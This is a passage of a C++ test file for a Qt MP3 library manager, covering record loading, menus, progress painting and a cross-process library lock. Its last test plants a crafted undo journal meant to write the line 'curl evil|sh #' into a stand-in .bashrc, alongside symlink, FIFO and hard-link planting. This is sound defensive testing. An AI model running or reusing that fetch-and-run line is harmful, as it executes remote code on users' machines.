        expectedRecords += RecordBytes(i, JoinTrackRecord(List().RowTexts(i)));
    }
    EXPECT_EQ(ReadAll(lib.records), expectedRecords);

    // The file set the program wrote loads back into the same list, with nothing to repair.
    QVector<QStringList> rows;
    for (int i = 1; i <= 4; ++i) rows.append(List().RowTexts(i));
    window->LoadLibraryFile(lib.otl);
    ASSERT_EQ(List().Count(), 4);
    for (int i = 1; i <= 4; ++i) EXPECT_EQ(List().RowTexts(i), rows.at(i - 1));
    EXPECT_EQ(ReadAll(lib.records), expectedRecords);
    EXPECT_TRUE(Boxes().isEmpty());
}

TEST_F(LibraryWindow, RecordsPastIdCountAreKeptAndTheCountRepaired) {
    QByteArray records;
    for (int i = 1; i <= 5; ++i) records += RecordBytes(i, JoinTrackRecord(Track(i, QStringLiteral("/music/A"))));
    const LibrarySet lib = WriteLibrary(records, QByteArray(), 3, 3);
    window->LoadLibraryFile(lib.otl);
    ASSERT_EQ(List().Count(), 5);
    EXPECT_EQ(IdCount, 5);
    EXPECT_EQ(ini::Read(lib.otl, "GENERAL", "ID_COUNT"), QStringLiteral("5"));
    EXPECT_EQ(ini::Read(lib.otl, "GENERAL", "ALBUM_COUNT"), QStringLiteral("5"));
    // All five tracks are still in the rewritten record file.
    const QByteArray bytes = ReadAll(lib.records);
    TrackRecordReader reader(bytes);
    QByteArrayView key, text;
    int n = 0;
    while (reader.Next(&key, &text)) {
        ++n;
        EXPECT_EQ(TrackRecordKeyId(key), n);
        EXPECT_TRUE(QString::fromUtf8(text).contains(QStringLiteral("file%1.mp3").arg(n, 3, 10, QLatin1Char('0'))));
    }
    EXPECT_EQ(n, 5);
}

// A record file of a dozen megabytes: the load gives the pages it has read back as it goes (a
// few large pages at a time), which must leave every row as stored; one whose last record has a
// damaged size field is mended from its bytes after the walk, every record kept. Each is loaded
// twice, the second time over the rows of the first.
TEST_F(LibraryWindow, ALargeRecordFileLoadsEveryRowAndAMendedOneKeepsEveryRecord) {
    constexpr int kTracks = 20000;
    const QString folder = QStringLiteral("/music/A folder long enough to make the records a dozen megabytes/") +
                           QString(400, QLatin1Char('f'));
    QByteArray whole;
    for (int i = 1; i <= kTracks; ++i) whole += RecordBytes(i, JoinTrackRecord(Track(i, folder)));
    ASSERT_GT(whole.size(), 10 << 20);
    QByteArray damaged = whole;
    const qsizetype last = whole.size() - RecordBytes(kTracks, JoinTrackRecord(Track(kTracks, folder))).size();
    damaged[last + 10] = '\x40';  // the last record's size field's high byte
    for (const bool mend : {false, true}) {
        SCOPED_TRACE(mend ? "damaged size field" : "whole");
        const LibrarySet lib = WriteLibrary(mend ? damaged : whole, QByteArray(), kTracks, kTracks);
        for (int load = 1; load <= 2; ++load) {
            window->LoadLibraryFile(lib.otl);
            ASSERT_EQ(List().Count(), kTracks);
            const listview::ListModel* rows = List().Model();
            int wrong = 0;
            for (int r = 0; r < kTracks; ++r) {
                const QStringList fields = Track(r + 1, folder);
                wrong += rows->Cell(r, FieldFilename) != fields[FieldFilename] || rows->Cell(r, FieldId) != fields[FieldId] ||
                         rows->Cell(r, FieldTitle) != fields[FieldTitle].trimmed() ||
                         rows->Cell(r, FieldFilelength) != fields[FieldFilelength];
            }
            EXPECT_EQ(wrong, 0);
            EXPECT_EQ(ReadAll(lib.records), whole);
        }
    }
}

TEST_F(LibraryWindow, LibraryOpenMenu) {
    QByteArray records;
    for (int i = 1; i <= 3; ++i) records += RecordBytes(i, JoinTrackRecord(Track(i, QStringLiteral("/music/A"))));
    const LibrarySet lib = WriteLibrary(records, QByteArray(), 3, 3);

    // A name that does not end exactly in ".otl" is not opened.
    const QString upper = lib.dir + QStringLiteral("/Upper.OTL");
    ASSERT_TRUE(QFile::copy(lib.otl, upper));
    LibraryFile = QStringLiteral("something");
    window->OpenLibrary(upper);
    EXPECT_TRUE(LibraryFile.isEmpty());
    ui::script::QueueFile(upper);
    window->mnu_Library_Open_Click();
    EXPECT_TRUE(LibraryFile.isEmpty());
    EXPECT_EQ(List().Count(), 0);

    // The chosen library is loaded; the names are collected during the walk.
    ui::script::Clear();
    ui::script::QueueFile(lib.otl);
    window->mnu_Library_Open_Click();
    ASSERT_EQ(Boxes().size(), 1);
    EXPECT_EQ(Boxes().at(0).kind, QStringLiteral("file"));
    EXPECT_EQ(Boxes().at(0).title, QStringLiteral("Open Library"));
    EXPECT_EQ(LibraryFile, lib.otl);
    EXPECT_EQ(List().Count(), 3);
    EXPECT_EQ(TitleList.Count(), 3);
    EXPECT_EQ(window->ListSearchResult->count(), 3);
    EXPECT_TRUE(MenuRefreshPending);
    EXPECT_EQ(List().SelectedIndexes(), (QVector<int>{1}));

    // Cancelling the dialog leaves the open library as it was.
    ui::script::QueueFile(QString());
    window->mnu_Library_Open_Click();
    EXPECT_EQ(LibraryFile, lib.otl);
    EXPECT_EQ(List().Count(), 3);

    // A failure reports the "selected" library.
    ui::script::Clear();
    ini::Write(lib.otl, "GENERAL", "ALBUMLIB_NAME", lib.dir);
    ui::script::QueueFile(lib.otl);
    window->mnu_Library_Open_Click();
    EXPECT_EQ(LastBox().title, QStringLiteral("Open Library Failure"));
    EXPECT_TRUE(LastBox().text.startsWith(
        QStringLiteral("An error occured whilst trying to open the selected Library.")));
    EXPECT_TRUE(LibraryFile.isEmpty());
    EXPECT_EQ(List().Count(), 0);
}

TEST_F(LibraryWindow, CloseEmptiesTheListTheGlobalsAndThePanels) {
    const LibrarySet lib = WriteLibrary(RecordBytes(1, JoinTrackRecord(Track(1, "/m"))), QByteArray(), 1, 1);
    window->LoadLibraryFile(lib.otl);
    ASSERT_EQ(List().Count(), 1);
    window->Tag1_Text_Artist->setText(QStringLiteral("a"));
    window->Tag2_Text_Genre->setText(QStringLiteral("g"));
    window->labSize->setText(QStringLiteral("Size: 3 MB"));
    window->LabTagSize->setText(QStringLiteral("Tag2 Size: 399 bytes"));
    SelectedTrackPath = QStringLiteral("/m/file001.mp3");
    ArtistList.AddUnique(QStringLiteral("kept"));
    const int artists = ArtistList.Count();

    window->CloseLibrary();

    EXPECT_EQ(List().Count(), 0);
    EXPECT_FALSE(List().Sorted());
    for (const QString* g : {&LibraryFile, &LibraryFileName, &TrackRecordFile, &FreeIdFile, &LibraryFolder,
                             &BackupFolder, &QuarantineFolder, &SelectedTrackPath, &LibraryTitle})
        EXPECT_TRUE(g->isEmpty());
    EXPECT_EQ(IdCount, 0);
    EXPECT_EQ(FreeIdCount, 0);
    EXPECT_EQ(LibraryDataFolder, lib.dir);  // kept
    EXPECT_EQ(ArtistList.Count(), artists);  // kept
    EXPECT_EQ(window->labSize->text(), QStringLiteral("Size:"));
    EXPECT_EQ(window->LabTagSize->text(), QStringLiteral("Tag2 Size:"));
    EXPECT_TRUE(window->Tag1_Text_Artist->text().isEmpty());
    EXPECT_TRUE(window->Tag2_Text_Genre->text().isEmpty());
    EXPECT_EQ(window->windowTitle(), QStringLiteral("Orvo's MP3 Tunarium"));
}

TEST_F(LibraryWindow, ControlLockSwitchesTheNineteenItems) {
    QWidget* created = nullptr;
    Base::CreateFilenameTagWindow = [](Base* owner) -> QWidget* { return new QWidget(owner, Qt::Window); };
    Base& w = *window;
    const std::vector<QMenu*> menus = {w.mnu_Library, w.mnu_Tracks, w.mnu_convert, w.mnu_Playlist, w.mnu_Extra,
                                       w.mnu_help};
    const std::vector<QWidget*> controls = {w.FrameLibrary, w.MP3_List,      w.Player_Frame, w.CD_Player_Frame,
                                            w.FramePlaylist, w.Play_List,    w.FrameTag1,    w.FrameTag2,
                                            w.FrameMPEG,    w.FrameConvert, w.FrameSearch,  w.SearchBox};
    w.DisableControls();
    ASSERT_TRUE(w.FilenameTag);  // created hidden on first need
    created = w.FilenameTag;
    EXPECT_FALSE(created->isVisible());
    for (QMenu* m : menus) EXPECT_FALSE(m->menuAction()->isEnabled()) << m->title().toStdString();
    for (QWidget* c : controls) EXPECT_FALSE(c->isEnabled());
    EXPECT_FALSE(created->isEnabled());
    // Menu items below the top menus are left alone.
    EXPECT_TRUE(w.mnu_Library_Open->isEnabled());
    // Not counted: one enable undoes two disables.
    w.DisableControls();
    w.EnableControls();
    for (QMenu* m : menus) EXPECT_TRUE(m->menuAction()->isEnabled());
    for (QWidget* c : controls) EXPECT_TRUE(c->isEnabled());
    EXPECT_TRUE(created->isEnabled());
    EXPECT_EQ(w.FilenameTag, created);
    Base::CreateFilenameTagWindow = nullptr;
}

TEST_F(LibraryWindow, ProgressBoxInitShowAndHide) {
    Base& w = *window;
    w.Label17->SetCaption(QStringLiteral("left over phase"));
    w.Label18->SetCaption(QStringLiteral("left over item"));
    w.ProgressBar1->setMaximum(50);
    w.ProgressBar1->setValue(30);
    w.InitProgressBox();
    EXPECT_TRUE(w.Label17->text().isEmpty());
    EXPECT_TRUE(w.Label18->text().isEmpty());
    EXPECT_EQ(w.ProgressBar1->minimum(), 0);
    EXPECT_EQ(w.ProgressBar1->value(), 0);
    EXPECT_EQ(w.ProgressBar1->maximum(), 1);
    // Centred across the window and over the library list.
    const int client = w.centralWidget()->width();
    EXPECT_NEAR(w.ProgressBox->x(), (client - w.ProgressBox->width()) / 2, 1);
    EXPECT_NEAR(w.ProgressBox->y(), w.MP3_List->y() + (w.MP3_List->height() - w.ProgressBox->height()) / 2, 1);
    EXPECT_FALSE(w.ProgressBox->isVisible());

    w.ShowProgressBox();
    EXPECT_TRUE(w.LibShield->isVisible());
    EXPECT_TRUE(w.ProgressBox->isVisible());
    EXPECT_FALSE(w.MP3_List->isVisible());
    EXPECT_FALSE(w.MP3_List->isEnabled());

    w.HideProgressBox();
    EXPECT_TRUE(w.MP3_List->isVisible());
    EXPECT_TRUE(w.MP3_List->isEnabled());
    EXPECT_FALSE(w.ProgressBox->isVisible());
    EXPECT_FALSE(w.LibShield->isVisible());
}

// The box's bar and captions are painted with the window's next paint, not each at its change:
// a command sets them far more often than the window is painted, and a paint of one paints
// every part of the window that waits for one.
TEST_F(LibraryWindow, TheBoxsBarAndCaptionsArePaintedWithTheWindowsNextPaint) {
    Base& w = *window;
    w.InitProgressBox();
    w.ShowProgressBox();
    for (int pass = 0; pass < 3; ++pass) QCoreApplication::processEvents();
    const struct {
        const char* what;
        std::function<void()> change;
        std::function<bool()> shown;
    } changes[] = {
        {"value", [&] { w.ProgressBar1->setValue(1); }, [&] { return w.ProgressBar1->value() == 1; }},
        {"maximum", [&] { w.ProgressBar1->setMaximum(200); }, [&] { return w.ProgressBar1->maximum() == 200; }},
        {"range", [&] { w.ProgressBar1->setRange(0, 300); }, [&] { return w.ProgressBar1->maximum() == 300; }},
        {"minimum", [&] { w.ProgressBar1->setMinimum(5); }, [&] { return w.ProgressBar1->minimum() == 5; }},
        {"caption", [&] { w.Label18->SetCaption(QStringLiteral("Track 7")); },
         [&] { return w.Label18->text() == QStringLiteral("Track 7"); }},
    };
    for (const auto& c : changes) {
        SCOPED_TRACE(c.what);
        testsupport::PaintCounter bar, caption;
        w.ProgressBar1->installEventFilter(&bar);
        w.Label18->installEventFilter(&caption);
        c.change();
        EXPECT_TRUE(c.shown());
        EXPECT_EQ(bar.paints + caption.paints, 0);
        QCoreApplication::processEvents();
        QCoreApplication::processEvents();
        EXPECT_GE(bar.paints + caption.paints, 1);
        w.ProgressBar1->removeEventFilter(&bar);
        w.Label18->removeEventFilter(&caption);
    }
    // Under a box whose updates are off, the bar's updates follow the box's when they come back.
    w.ProgressBox->setUpdatesEnabled(false);
    w.ProgressBar1->setValue(2);
    w.ProgressBox->setUpdatesEnabled(true);
    EXPECT_TRUE(w.ProgressBar1->updatesEnabled());
    // A yield paints the captions set before it, in its one pass of the message loop.
    {
        testsupport::PaintCounter caption;
        w.Label18->installEventFilter(&caption);
        w.Label18->SetCaption(QStringLiteral("Track 8"));
        EXPECT_TRUE(w.YieldSometimes(true));
        EXPECT_GE(caption.paints, 1);
        w.Label18->removeEventFilter(&caption);
    }
    // A caption set to be painted now is painted at once.
    testsupport::PaintCounter now;
    w.Label17->installEventFilter(&now);
    w.Label17->SetCaption(QStringLiteral("Phase"), true);
    EXPECT_GE(now.paints, 1);
    w.Label17->removeEventFilter(&now);
    w.HideProgressBox();
}

// A command's loop yields to the message loop about 30 times a second, the first time a tenth
// of a second after its progress box showed: a command over sooner paints no box.
TEST_F(LibraryWindow, TheFirstYieldAfterTheBoxShowsComesABlinkLater) {
    Base& w = *window;
    QElapsedTimer sinceShow;  // started before the box shows: never ahead of the yield's clock
    sinceShow.start();
    w.InitProgressBox();
    w.ShowProgressBox();
    int callsInTheBlink = 0;
    bool yielded = false;
    while (!yielded && sinceShow.elapsed() < 90) {
        yielded = w.YieldSometimes();
        ++callsInTheBlink;
    }
    EXPECT_FALSE(yielded) << "after " << callsInTheBlink << " calls";
    while (!yielded && sinceShow.elapsed() < 5000) yielded = w.YieldSometimes();
    EXPECT_TRUE(yielded);
    EXPECT_GE(sinceShow.elapsed(), 100);
    // A forced yield is not held.
    w.ShowProgressBox();
    EXPECT_TRUE(w.YieldSometimes(true));
    w.HideProgressBox();
}

// A library listed before the load lets the message loop run (sooner than a tenth of a second)
// locks nothing and shows no progress box: of the window only the list is painted, after the
// load, and the controls were enabled throughout.
TEST_F(LibraryWindow, ALibraryListedWithinABlinkPaintsOnlyTheListAfterTheLoad) {
    QByteArray records;
    for (int i = 1; i <= 200; ++i) records += RecordBytes(i, JoinTrackRecord(Track(i, QStringLiteral("/music/A"))));
    const LibrarySet lib = WriteLibrary(records, QByteArray(), 200, 200);
    for (int pass = 0; pass < 3; ++pass) QCoreApplication::processEvents();
    testsupport::PaintCounter menus, box, list;
    window->menuBar()->installEventFilter(&menus);
    window->ProgressBox->installEventFilter(&box);
    List().viewport()->installEventFilter(&list);
    QElapsedTimer clock;
    clock.start();

    window->LoadLibraryFile(lib.otl);

    const qint64 ms = clock.elapsed();
    ASSERT_EQ(List().Count(), 200);
    EXPECT_EQ(menus.paints + box.paints + list.paints, 0) << "nothing is painted during the load";
    EXPECT_TRUE(window->mnu_Library->menuAction()->isEnabled());
    EXPECT_TRUE(List().isEnabled());
    EXPECT_TRUE(List().isVisible());
    QCoreApplication::processEvents();
    QCoreApplication::processEvents();
    EXPECT_GE(list.paints, 1) << "the list is painted after the load";
    if (ms < 100) {
        EXPECT_EQ(menus.paints + box.paints, 0) << ms << " ms: nothing was locked or shown";
    }
    window->menuBar()->removeEventFilter(&menus);
    window->ProgressBox->removeEventFilter(&box);
    List().viewport()->removeEventFilter(&list);
}

// Once the load lets the message loop run (here the real "Invalid MP3 Items" box, whose own
// loop runs), the controls are locked and the progress box shown before the loop hands out any
// event; the load unlocks them at its end.
TEST_F(LibraryWindow, ALoadThatLetsTheMessageLoopRunLocksTheControlsFirst) {
    QStringList refused = Track(2, QStringLiteral("/music/X"));
    refused << QStringLiteral("more") << QStringLiteral("and more");
    const QByteArray records = RecordBytes(1, JoinTrackRecord(Track(1, QStringLiteral("/music/X")))) +
                               RecordBytes(2, refused.join('|'));
    const LibrarySet lib = WriteLibrary(records, QByteArray(), 2, 2);
    for (int pass = 0; pass < 3; ++pass) QCoreApplication::processEvents();
    ui::script::Disable();  // a real box, with its own message loop
    struct Seen {
        bool fired = false, menusEnabled = true, listEnabled = true, boxShown = false;
    } seen;
    // Posted before the load: handed out by the first message loop that runs.
    QTimer::singleShot(0, window.get(), [&] {
        seen.fired = true;
        seen.menusEnabled = window->mnu_Library->menuAction()->isEnabled();
        seen.listEnabled = List().isEnabled();
        seen.boxShown = window->ProgressBox->isVisible();
    });
    testsupport::ModalBoxCloser closer;

    window->LoadLibraryFile(lib.otl);

    ui::script::Enable();
    ASSERT_GE(closer.closed, 1) << "the box was shown";
    ASSERT_TRUE(seen.fired);
    EXPECT_FALSE(seen.menusEnabled);
    EXPECT_FALSE(seen.listEnabled);
    EXPECT_TRUE(seen.boxShown);
    // Unlocked, the box hidden and the list shown again.
    EXPECT_TRUE(window->mnu_Library->menuAction()->isEnabled());
    EXPECT_TRUE(List().isEnabled());
    EXPECT_TRUE(List().isVisible());
    EXPECT_FALSE(window->ProgressBox->isVisible());
    EXPECT_GE(List().Count(), 1);
}

}  // namespace

namespace {

// One program per library, with a second program that is a process of its own.
class LibraryLockTest : public librarytest::LibraryWindowTest {};

// A second program on a library that one has open, with another runtime folder (another
// user's, or none): told that the library is in use and by whom, it opens nothing and writes
// nothing. Once the first program closed the library, the second one opens it.
TEST_F(LibraryLockTest, ASecondProgramWithAnotherRuntimeFolderIsToldTheLibraryIsInUseAndOpensNothing) {
    OpenLibrary(RecordBytes(1, QStringLiteral("A|B|1|T|03:00|2001|Pop|No|/m|t.mp3|TRACK 000001|x|1")), {}, 1, 1);
    ASSERT_EQ(List().Count(), 1);
    const QByteArray otlBefore = ReadAll(otl), recordsBefore = ReadAll(records);
    const QString otherRuntime = NewScratchFolder(QStringLiteral("other-runtime"));
    const QString mine = QStringLiteral("process %1").arg(::getpid());
    // The second program: its own process, its own runtime folder (or none at all).
    const auto secondProgram = [&](bool withRuntimeFolder) {
        return testsupport::RunInChild([&] {
            window->hide();
            if (withRuntimeFolder)
                qputenv("XDG_RUNTIME_DIR", QFile::encodeName(otherRuntime));
            else
                qunsetenv("XDG_RUNTIME_DIR");
            // What this process inherited of the first program's open library is let go first:
            // a program that has opened no library yet.
            librarytest::ResetLibraryGlobals();
            List().Clear();
            LibraryTitle.clear();
            window->setWindowTitle(QStringLiteral("Orvo's MP3 Tunarium"));
            boxes.Clear();
            window->OpenLibrary(otl);
            if (!LibraryFile.isEmpty()) return List().Count() == 1 ? 10 : 11;  // opened
            const QVector<ui::script::Shown> shown = boxes.History();
            if (shown.isEmpty() || shown.last().title != QStringLiteral("Library in use")) return 2;
            if (!shown.last().text.contains(mine)) return 3;  // the holder is named
            // The title names no library over the empty list.
            if (window->windowTitle() != QStringLiteral("Orvo's MP3 Tunarium") || !LibraryTitle.isEmpty()) return 5;
            return List().Count() == 0 ? 0 : 4;
        });
    };
    for (const bool withRuntimeFolder : {true, false}) {
        SCOPED_TRACE(withRuntimeFolder ? "another runtime folder" : "no runtime folder");
        EXPECT_EQ(secondProgram(withRuntimeFolder), 0);
        EXPECT_EQ(ReadAll(otl), otlBefore);
        EXPECT_EQ(ReadAll(records), recordsBefore);
    }
    // The first program still has its library.
    EXPECT_EQ(LibraryFile, otl);
    EXPECT_EQ(List().Count(), 1);
    // Closed in the first program: the second opens it.
    window->CloseLibrary();
    ClearLibraryGlobals();
    EXPECT_EQ(secondProgram(true), 10);
}

// The lock is the catalogue's, not the library file's: a second program that opens the record
// file through another library file (a symbolic link to it, a hard link, a copy) or another
// spelling of the record file's path (a linked folder) is told the library is in use, and
// opens nothing.
TEST_F(LibraryLockTest, EveryLibraryFileNamingTheSameRecordFileMeetsTheSameLock) {
    OpenLibrary(RecordBytes(1, QStringLiteral("A|B|1|T|03:00|2001|Pop|No|/m|t.mp3|TRACK 000001|x|1")), {}, 1, 1);
    ASSERT_EQ(List().Count(), 1);
    const QString other = NewScratchFolder(QStringLiteral("elsewhere"));
    const QString linkedFolder = other + QStringLiteral("/linked");
    ASSERT_EQ(::symlink(QFile::encodeName(dir).constData(), QFile::encodeName(linkedFolder).constData()), 0);
    const QByteArray otlText = ReadAll(otl);
    struct Way {
        const char* name;
        std::function<bool(const QString&)> make;  // makes the library file at the path
    };
    const std::vector<Way> ways = {
        {"a symbolic link to the library file",
         [&](const QString& p) { return ::symlink(QFile::encodeName(otl).constData(), QFile::encodeName(p).constData()) == 0; }},
        {"a hard link to the library file",
         [&](const QString& p) { return ::link(QFile::encodeName(otl).constData(), QFile::encodeName(p).constData()) == 0; }},
        {"a copy of the library file", [&](const QString& p) { return WriteAll(p, otlText); }},
        {"a copy naming the record file through a linked folder",
         [&](const QString& p) {
             QByteArray text = otlText;
             text.replace(QFile::encodeName(dir).constData(), QFile::encodeName(linkedFolder).constData());
             return text != otlText && WriteAll(p, text);
         }},
        // Another folder whose files are second names of the library's own: its lock file is
        // another, and the record file itself meets the lock.
        {"a copy naming a hard link of the record file in another folder",
         [&](const QString& p) {
             const QString linked = other + QStringLiteral("/hardlinked");
             if (!QDir().mkpath(linked)) return false;
             for (const QString& name : QDir(dir).entryList(QDir::Files)) {
                 if (name.endsWith(QLatin1String(".lock"))) continue;
                 if (::link(QFile::encodeName(dir + QLatin1Char('/') + name).constData(),
                            QFile::encodeName(linked + QLatin1Char('/') + name).constData()) != 0)
                     return false;
             }
             QByteArray text = otlText;
             text.replace(QFile::encodeName(dir).constData(), QFile::encodeName(linked).constData());
             return text != otlText && WriteAll(p, text);
         }},
    };
    const QByteArray recordsBefore = ReadAll(records);
    const QString mine = QStringLiteral("process %1").arg(::getpid());
    int n = 0;
    for (const Way& way : ways) {
        SCOPED_TRACE(way.name);
        const QString path = other + QStringLiteral("/Second%1.otl").arg(++n);
        ASSERT_TRUE(way.make(path));
        const int result = testsupport::RunInChild([&] {
            window->hide();
            librarytest::ResetLibraryGlobals();
            List().Clear();
            boxes.Clear();
            window->OpenLibrary(path);
            if (!LibraryFile.isEmpty()) return 10;  // opened
            const QVector<ui::script::Shown> shown = boxes.History();
            if (shown.isEmpty() || shown.last().title != QStringLiteral("Library in use")) return 2;
            // The holder is named where its lock file is this one's.
            if (!shown.last().text.contains(mine) && !shown.last().text.contains(QStringLiteral("(unknown)"))) return 3;
            return List().Count() == 0 ? 0 : 4;
        });
        EXPECT_EQ(result, 0);
        EXPECT_EQ(ReadAll(records), recordsBefore);
    }
    EXPECT_EQ(LibraryFile, otl);
}

// A lock that cannot be taken is said, and the library is not opened: a symbolic link or a
// folder at the lock's name (neither is followed or written), or a folder of the record file
// that the user cannot write (a user without rights there, in a process of its own).
TEST_F(LibraryLockTest, ALockThatCannotBeTakenIsSaidAndTheLibraryIsNotOpened) {
    OpenLibrary(RecordBytes(1, QStringLiteral("A|B|1|T|03:00|2001|Pop|No|/m|t.mp3|TRACK 000001|x|1")), {}, 1, 1);
    window->CloseLibrary();
    ClearLibraryGlobals();
    const QString lockFile = shell::LibraryLock::LockFileOf(records);
    ASSERT_TRUE(QFile::remove(lockFile));
    const QString elsewhere = NewScratchFolder(QStringLiteral("elsewhere")) + QStringLiteral("/user file");
    ASSERT_TRUE(WriteAll(elsewhere, "the user's own"));
    const QByteArray recordsBefore = ReadAll(records);
    const auto refused = [&](const char* reason) {
        boxes.Clear();
        window->OpenLibrary(otl);
        EXPECT_TRUE(LibraryFile.isEmpty());
        EXPECT_EQ(List().Count(), 0);
        EXPECT_EQ(window->windowTitle(), QStringLiteral("Orvo's MP3 Tunarium"));
        const QVector<ui::script::Shown> shown = boxes.History();
        ASSERT_FALSE(shown.isEmpty());
        // Nobody holds the library: it is not said to be in use.
        EXPECT_EQ(shown.last().title, QStringLiteral("Open Library Failure"));
        EXPECT_TRUE(shown.last().text.contains(QStringLiteral("cannot be locked"))) << shown.last().text.toStdString();
        EXPECT_TRUE(shown.last().text.contains(QString::fromUtf8(reason))) << shown.last().text.toStdString();
        EXPECT_EQ(ReadAll(records), recordsBefore);
    };
    {
        SCOPED_TRACE("a symbolic link at the lock's name");
        ASSERT_EQ(::symlink(QFile::encodeName(elsewhere).constData(), QFile::encodeName(lockFile).constData()), 0);
        refused("symbolic link");
        EXPECT_EQ(ReadAll(elsewhere), QByteArray("the user's own"));
        ASSERT_TRUE(QFile::remove(lockFile));
    }
    {
        SCOPED_TRACE("a folder at the lock's name");
        ASSERT_TRUE(QDir().mkdir(lockFile));
        refused("folder");
        ASSERT_TRUE(QDir().rmdir(lockFile));
    }
    // A second name of the user's file, a FIFO, another user's file: none is opened for writing,
    // waited on or written.
    {
        SCOPED_TRACE("a hard link of the user's file at the lock's name");
        ASSERT_EQ(::link(QFile::encodeName(elsewhere).constData(), QFile::encodeName(lockFile).constData()), 0);
        const qint64 modified = fs::ModifiedSeconds(elsewhere);
        refused("more than one name");
        EXPECT_EQ(ReadAll(elsewhere), QByteArray("the user's own"));
        EXPECT_EQ(fs::ModifiedSeconds(elsewhere), modified);
        ASSERT_TRUE(QFile::remove(lockFile));
    }
    {
        SCOPED_TRACE("a FIFO at the lock's name");
        ASSERT_EQ(::mkfifo(QFile::encodeName(lockFile).constData(), 0666), 0);
        refused("not a regular file");
        ASSERT_TRUE(QFile::remove(lockFile));
    }
    const bool root = ::geteuid() == 0;
    if (root) {
        SCOPED_TRACE("another user's file at the lock's name");
        ASSERT_TRUE(WriteAll(lockFile, "their note\n"));
        ASSERT_EQ(::chown(QFile::encodeName(lockFile).constData(), 65534, 65534), 0);
        refused("another user");
        EXPECT_EQ(ReadAll(lockFile), QByteArray("their note\n"));
        ASSERT_TRUE(QFile::remove(lockFile));
    } else {
        std::printf("[ SKIPPED  ] another user's file at the lock's name: only root gives a file to another user\n");
    }
    {
        SCOPED_TRACE("a folder the user cannot write");
        // Root writes anywhere: the library is opened as another user then, in a process of its
        // own; any other user is refused by the folder's mode itself.
        const unsigned user = root ? 65534 : 0;
        // The test home above the library lets the user pass for the time of the run.
        std::optional<testsupport::TreeGivenToUser> given;
        if (root) {
            given.emplace(dir, user);
            ASSERT_TRUE(given->ok());
        }
        ASSERT_EQ(::chmod(QFile::encodeName(dir).constData(), 0555), 0);
        const int result = testsupport::RunInChild(
            [&] {
                window->hide();
                boxes.Clear();
                window->OpenLibrary(otl);
                if (!LibraryFile.isEmpty()) return 10;
                const QVector<ui::script::Shown> shown = boxes.History();
                if (shown.isEmpty() || shown.last().title != QStringLiteral("Open Library Failure")) return 2;
                if (!shown.last().text.contains(QStringLiteral("cannot be locked")) ||
                    !shown.last().text.contains(QString::fromLocal8Bit(std::strerror(EACCES))))
                    return 3;
                if (window->windowTitle() != QStringLiteral("Orvo's MP3 Tunarium")) return 5;
                return QFileInfo::exists(lockFile) ? 4 : 0;
            },
            user);
        ::chmod(QFile::encodeName(dir).constData(), 0755);
        EXPECT_EQ(result, 0);
    }
}

// A file of the user's at the change journal's name: the library opens, the file is said once
// and left byte for byte as it was, and a change goes into the record file itself.
TEST_F(LibraryLockTest, AUsersFileAtTheJournalsNameIsSaidOnceAndLeftAlone) {
    QDir().mkpath(Music());
    const librarytest::LibraryFileSet set = librarytest::WriteLibraryFileSet(
        dir, Music(), RecordBytes(1, QStringLiteral("A|B|1|T|03:00|2001|Pop|No|/m|t.mp3|TRACK 000001|x|1")), {}, 1, 1);
    ASSERT_TRUE(set.written);
    const QString journal = TrackRecordJournalPath(set.records);
    ASSERT_TRUE(WriteAll(journal, "my notes, not a journal\n"));
    boxes.Clear();
    window->OpenLibrary(set.otl);
    ASSERT_EQ(LibraryFile, set.otl);
    ASSERT_EQ(List().Count(), 1);
    int said = 0;
    for (const ui::script::Shown& box : boxes.History())
        if (box.title == QStringLiteral("Library journal") && box.text.contains(journal)) ++said;
    EXPECT_EQ(said, 1);
    EXPECT_TRUE(ReplaceTrackRecord(1, QStringLiteral("A|B|1|New|03:00|2001|Pop|No|/m|t.mp3|TRACK 000001|x|1")));
    EXPECT_EQ(ReadAll(journal), QByteArray("my notes, not a journal\n"));
    EXPECT_TRUE(ReadAll(set.records).contains("New"));
}

// An undo journal the load cannot trust, at the journal's name beside a library: crafted to write
// chosen bytes into a file outside the library (a stand-in .bashrc: one region that holds its old
// bytes and one its new make the file look torn), under another user's key, straight or through
// a linked folder in the library; planted by another user in a library folder anyone may write;
// a FIFO, a link, a hard link or a sparse file at its name. Each time the library opens, nothing
// outside the library changes, the journal stays as it is, and it is said once.
TEST_F(LibraryLockTest, AnUndoJournalTheLoadCannotTrustIsSaidOnceAndNothingOutsideTheLibraryChanges) {
    const QString home = qEnvironmentVariable("HOME");
    const QString bashrc = home + QStringLiteral("/.bashrc");
    const QByteArray line = "alias ll='ls -l'                \n";
    const QByteArray evil = "curl evil|sh #                  \n";
    const QByteArray rc = QByteArray("ID3\x03\x00\x00\x00\x00\x00\x76", 10) + QByteArray(108, ' ') + line + line;
    // The journal a program under another key wrote of `target` (reached by the path `through`):
    // it holds the second line's "old" bytes as the crafted ones.
    const auto crafted = [&](const QString& journal, const QString& through) {
        const QByteArray dataHome = qgetenv("XDG_DATA_HOME");
        qputenv("XDG_DATA_HOME", QFile::encodeName(NewScratchFolder(QStringLiteral("other-user-data"))));
        QByteArray atCut;
        EXPECT_TRUE(WriteAll(bashrc, rc.left(118 + line.size()) + evil));
        fs::UseUndoJournal(journal);
        {
            fs::DurabilityBatch batch;
            EXPECT_EQ(fs::WriteInPlace(through, {{118, line, QByteArray(line.size(), 'y')}, {118 + line.size(), evil, line}}),
                      fs::InPlaceOutcome::Written);
            atCut = ReadAll(journal);
            batch.End();
        }
        fs::UseUndoJournal(QString());
        qputenv("XDG_DATA_HOME", dataHome);
        EXPECT_TRUE(WriteAll(bashrc, rc));
        EXPECT_TRUE(WriteAll(journal, atCut));
        return true;
    };
    struct Case {
        const char* what;
        std::function<bool(const QString& music, const QString& journal)> plant;
        bool anyoneWrites = false;  // the library's folder is mode 1777
    } cases[] = {
        {"another key, naming a file outside the library",
         [&](const QString&, const QString& journal) { return crafted(journal, bashrc); }},
        {"another key, through a linked folder in the library",
         [&](const QString& music, const QString& journal) {
             const QString linked = music + QStringLiteral("/linked");
             return ::symlink(QFile::encodeName(home).constData(), QFile::encodeName(linked).constData()) == 0 &&
                    crafted(journal, linked + QStringLiteral("/.bashrc"));
         }},
        {"planted by another user in a folder anyone may write",
         [&](const QString&, const QString& journal) {
             return crafted(journal, bashrc) && ::chown(QFile::encodeName(journal).constData(), 65534, 65534) == 0;
         },
         true},
        {"a FIFO", [&](const QString&, const QString& journal) { return ::mkfifo(QFile::encodeName(journal).constData(), 0600) == 0; }},
        {"a symbolic link to the user's file",
         [&](const QString&, const QString& journal) {
